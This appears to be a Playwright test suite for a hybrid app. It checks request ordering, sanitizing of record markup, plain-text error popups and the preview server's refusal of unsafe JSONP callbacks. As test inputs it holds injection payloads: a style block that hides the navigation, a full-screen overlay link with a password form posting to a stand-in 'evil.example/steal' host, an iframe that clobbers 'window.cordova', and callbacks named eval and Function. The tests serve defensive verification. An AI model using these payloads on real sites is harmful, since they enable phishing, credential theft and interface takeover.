// Content the app can trust: a late answer never beats a fresher copy, record
// markup cannot take over the interface, popups show server text as text, and
// the preview server's JSONP answers call nothing but the app's own callbacks.
import { readFileSync } from 'node:fs'
import { createServer, type Server } from 'node:http'
import { afterAll, describe, expect, it } from 'vitest'
import type { BrowserContext, Page, Route } from 'playwright-core'
import { AVATAR_KEY } from './faultMatrix'
import { baseURL, currentScreen, openApp, storeValue, useBrowser } from './helpers'

useBrowser()

type Row = Record<string, string | number>
/**
 * The path is relative, so the run has to start in the project root. Each call parses the file
 * afresh, so a test can alter its rows without touching another's.
 */
const shipped = (name: string): Row[] => JSON.parse(readFileSync(`public/data/tables/${name}.json`, 'utf8')) as Row[]
const json = (body: unknown) => ({ status: 200, contentType: 'application/json', body: JSON.stringify(body) })
/**
 * Prefixing every Title makes two sets that differ in each record, so a single title is enough to
 * tell which answer reached the screen.
 */
const renamed = (rows: Row[], prefix: string) => rows.map((r) => ({ ...r, Title: `${prefix} ${r.Title}` }))

/** Serves one table with these records, GET and JSONP alike. */
async function serveTable(context: BrowserContext, name: string, records: Row[]) {
  // The pattern has no end anchor, so it also matches an address with a query such as
  // "avatar.json?callback=x", which is how the JSONP form arrives.
  await context.route(new RegExp(`data/tables/${name}\\.json`), (route: Route) => {
    const callback = new URL(route.request().url()).searchParams.get('callback')
    const body = JSON.stringify(records)
    return route.fulfill(callback ? { contentType: 'application/javascript', body: `${callback}(${body});` } : json(records))
  })
}

/**
 * Changing the hash keeps the loaded page and its memory. The promise resolves once the hash is
 * set, not once the new screen is up, so callers must wait for the screen or the data afterwards.
 */
const go = (page: Page, hash: string) => page.evaluate((h) => (window.location.hash = h), hash)
const entered = (page: Page, id: string) => page.waitForFunction((want) => document.body.id === want, id)
const cardTitles = (page: Page) => currentScreen(page).locator('.avatar-card h2').allInnerTexts()

const servers: Server[] = []
afterAll(() => servers.forEach((s) => s.close()))

/** A local server answering every request with this status line, for answers Playwright cannot make itself. */
function statusServer(status: number, reason: string): Promise<number> {
  // Port 0 lets the system pick a free port, which is known only once the server is listening;
  // hence the promise resolves inside the listen callback.
  return new Promise((resolve) => {
    const server = createServer((_request, response) => {
      response.writeHead(status, reason, { 'Content-Type': 'text/plain' })
      response.end('down')
    })
    servers.push(server)
    server.listen(0, '127.0.0.1', () => resolve((server.address() as { port: number }).port))
  })
}

describe('newest wins', () => {
  it('open Avatar, leave, open it again: the first entry’s late answer overwrites neither the store nor the screen', async () => {
    const OLD = renamed(shipped('avatar'), 'Old')
    const NEW = renamed(shipped('avatar'), 'New')
    const { page, context, errors } = await openApp('#/quillora/dashboard')
    await entered(page, 'quillora-dashboard')
    // Holds the first entry's unanswered request. Its length is also the signal that this request
    // has reached the route handler.
    const held: Route[] = []
    const aborted: string[] = []
    // Registered before the first visit to the Avatar screen, since a cancellation that happened
    // earlier than the listener would go unrecorded.
    page.on('requestfailed', (r) => {
      if (r.url().includes('avatar.json')) aborted.push(r.failure()?.errorText ?? '')
    })
    await context.route(/data\/tables\/avatar\.json$/, (route) => {
      // Returning without an answer leaves the first request pending. Later requests find one
      // entry in the list and get the new records at once.
      if (held.length === 0) return void held.push(route)
      return route.fulfill(json(NEW))
    })

    await go(page, '#/quillora/avatar')
    // Leaving before the request is under way would spoil the order: the second entry's request
    // could become the held one, and the new records would never arrive.
    await expect.poll(() => held.length).toBe(1)
    await page.getByRole('button', { name: 'Back' }).click()
    await entered(page, 'quillora-dashboard')
    await go(page, '#/quillora/avatar')
    // The comparison is on the exact string, so the store must hold the same records with their
    // fields in the same order.
    await expect.poll(() => storeValue(page, AVATAR_KEY)).toBe(JSON.stringify(NEW))
    await expect.poll(async () => (await cardTitles(page))[0]).toBe(NEW[0].Title)

    // The first entry's answer turns up now; leaving had already cancelled it.
    await held[0].fulfill(json(OLD)).catch(() => undefined)
    await expect.poll(() => aborted).toContain('net::ERR_ABORTED')
    // A change that must not happen cannot be polled for. The late answer gets 300 ms to show an
    // effect, then store and screen are read once more.
    await page.evaluate(() => new Promise((resolve) => setTimeout(resolve, 300)))
    expect(await storeValue(page, AVATAR_KEY)).toBe(JSON.stringify(NEW))
    expect((await cardTitles(page))[0]).toBe(NEW[0].Title)
    expect(errors).toEqual([])
  })
})

describe('record markup cannot take over the app', () => {
  it('a <style> in a title hides nothing: the navigation bar stays, the title shows its text', async () => {
    // Only the first record changes. Its rule, if applied, would hide the very bar and menu button
    // that are checked for visibility below.
    const records = shipped('avatar').map((r, i) =>
      i === 0 ? { ...r, Title: 'Card<style>ion-header, ion-toolbar, #navbar-right-top, .menu-button { display: none !important }</style>' } : r,
    )
    const { page, errors } = await openApp('#/quillora/avatar', { route: (c) => serveTable(c, 'avatar', records) })
    // innerText leaves out what a style element contains, so this shows only the visible title.
    // The count of style elements below proves that none was left in the content.
    await expect.poll(async () => (await cardTitles(page))[0]).toBe('Card')
    expect(await page.locator('#navbar-right-top').first().isVisible()).toBe(true)
    expect(await page.getByRole('button', { name: 'Menu' }).isVisible()).toBe(true)
    expect(await page.locator('#main-content style, ion-content style').count()).toBe(0)
    expect(errors).toEqual([])
  })

  it('a fixed, full-screen link in a description covers nothing: taps reach the app, not the other site', async () => {
    const trap =
      '<p>before</p><a href="https://evil.example/" style="position:fixed;top:0;left:0;width:100vw;height:100vh;' +
      'z-index:2147483647;display:block;background:rgba(255,0,0,0.3)">tap anywhere</a>' +
      '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Sign in</button></form>'
    // Every record carries the markup, so the test does not depend on which one the address picks.
    const records = shipped('button').map((r) => ({ ...r, Text: trap }))
    const { page, outside } = await openApp('#/quillora/button_singles/3', { route: (c) => serveTable(c, 'button', records) })
    await currentScreen(page).locator('a[href="https://evil.example/"]').waitFor({ state: 'attached' })
    const link = currentScreen(page).locator('.to_trusted a[href="https://evil.example/"]')
    // It stays in the flow of the description, where it was written, under everything above it.
    expect(await link.evaluate((a) => [getComputedStyle(a).position, getComputedStyle(a).zIndex])).toEqual(['static', 'auto'])
    const top = (await link.boundingBox())!.y
    // elementFromPoint gives the topmost element at a point, and closest climbs from it to a
    // surrounding link. Were the link still fixed at full size, all four points would hit it: two
    // in the top strip at y 28, one at y 120, and one 5 px above where the link really starts.
    const covered = await page.evaluate(
      (linkTop) =>
        [[206, 28], [380, 28], [206, 120], [30, linkTop - 5]].map(([x, y]) => Boolean(document.elementFromPoint(x, y)?.closest('a[href^="https://evil"]'))),
      top,
    )
    expect(covered).toEqual([false, false, false, false])
    expect(await currentScreen(page).locator('.to_trusted :is(form, input, button)').count()).toBe(0)
    // Playwright clicks only when the button itself would receive the event, so a layer on top
    // would make this step time out.
    await page.getByRole('button', { name: 'More' }).click()
    await page.locator('ion-popover').getByText('About Us').waitFor()
    expect(outside.filter((u) => u.includes('evil.example'))).toEqual([])
  })

  it('a frame named "cordova" shadows nothing: the link button still opens its address', async () => {
    // Browsers expose a named frame as a property of window. Under its own name this one would
    // make window.cordova an object, and code testing for the bridge would take the wrong branch.
    const frame = '<iframe name="cordova" src="https://www.google.com/maps/embed?pb=1" allow="camera; microphone; geolocation"></iframe>'
    const records = shipped('galerie').map((r) => ({ ...r, description: `${frame}${r.description}` }))
    const { page, errors } = await openApp('#/quillora/galerie_singles/3', {
      route: (c) => serveTable(c, 'galerie', records),
      // A plain browser: no container bridge, links go to window.open.
      init: `delete window.cordova;
        window.__opens = [];
        window.open = (address) => { window.__opens.push(String(address)); return null; };`,
    })
    const iframe = currentScreen(page).locator('iframe[src^="https://www.google.com/maps/embed"]')
    await iframe.waitFor({ state: 'attached' })
    // The prefix moves the frame's name out of the way, so the lookup of "cordova" further down
    // finds nothing.
    expect(await iframe.getAttribute('name')).toBe('user-content-cordova')
    expect(await iframe.getAttribute('sandbox')).toBe('allow-scripts allow-same-origin')
    expect(await iframe.getAttribute('allow')).toBeNull()
    expect(await page.evaluate(() => typeof (window as unknown as { cordova?: unknown }).cordova)).toBe('undefined')
    await currentScreen(page).getByRole('button', { name: 'link' }).click()
    // The replaced window.open records addresses and opens nothing. Index 3 matches the 3 in the
    // screen's address because the table's ids run from 0 in order; the exact list also rules out
    // a second opening.
    await expect.poll(() => page.evaluate(() => (window as unknown as { __opens: string[] }).__opens)).toEqual([String(shipped('galerie')[3].link)])
    expect(errors).toEqual([])
  })
})

describe('popups show text as text', () => {
  it('a status text that reads like an attribute is shown, not swallowed', async () => {
    const port = await statusServer(503, 'Busy onload=now')
    // continue with another url sends the request to the local server while the page still
    // believes it asked for the table, so the app meets the odd status text on its normal loading
    // path.
    const { page } = await openApp('#/quillora/avatar', {
      route: (c) => c.route(/data\/tables\/avatar\.json/, (route) => route.continue({ url: `http://127.0.0.1:${port}/` })),
    })
    const message = page.locator('ion-alert .alert-message')
    await message.waitFor()
    expect(await message.innerText()).toContain('error: Busy onload=now')
    expect(await message.locator('pre').innerText()).toContain('source: table (avatar)')
  })
})

describe('the preview server’s JSONP answers', () => {
  it.each([
    ['quillora_cb_5', 200],
    ['alert', 400],
    ['eval', 400],
    ['Function', 400],
    ['JSON_CALLBACK', 400],
  ])('callback %s gets %i, sent with nosniff', async (callback, status) => {
    // Fetched from Node instead of a page, so status, headers and body are seen raw. The address
    // is joined as plain text, which relies on baseURL() ending in a slash.
    const response = await fetch(`${baseURL()}data/tables/avatar.json?callback=${callback}`)
    expect(response.status).toBe(status)
    // Checked before the branch, so refused callbacks must carry the header as well.
    expect(response.headers.get('x-content-type-options')).toBe('nosniff')
    const body = await response.text()
    if (status === 200) {
      expect(response.headers.get('content-type')).toMatch(/^application\/javascript/)
      expect(body.startsWith(`${callback}([`)).toBe(true)
    } else {
      // A refusal must not repeat the requested name in its body.
      expect(body).not.toContain(callback)
    }
  })
})
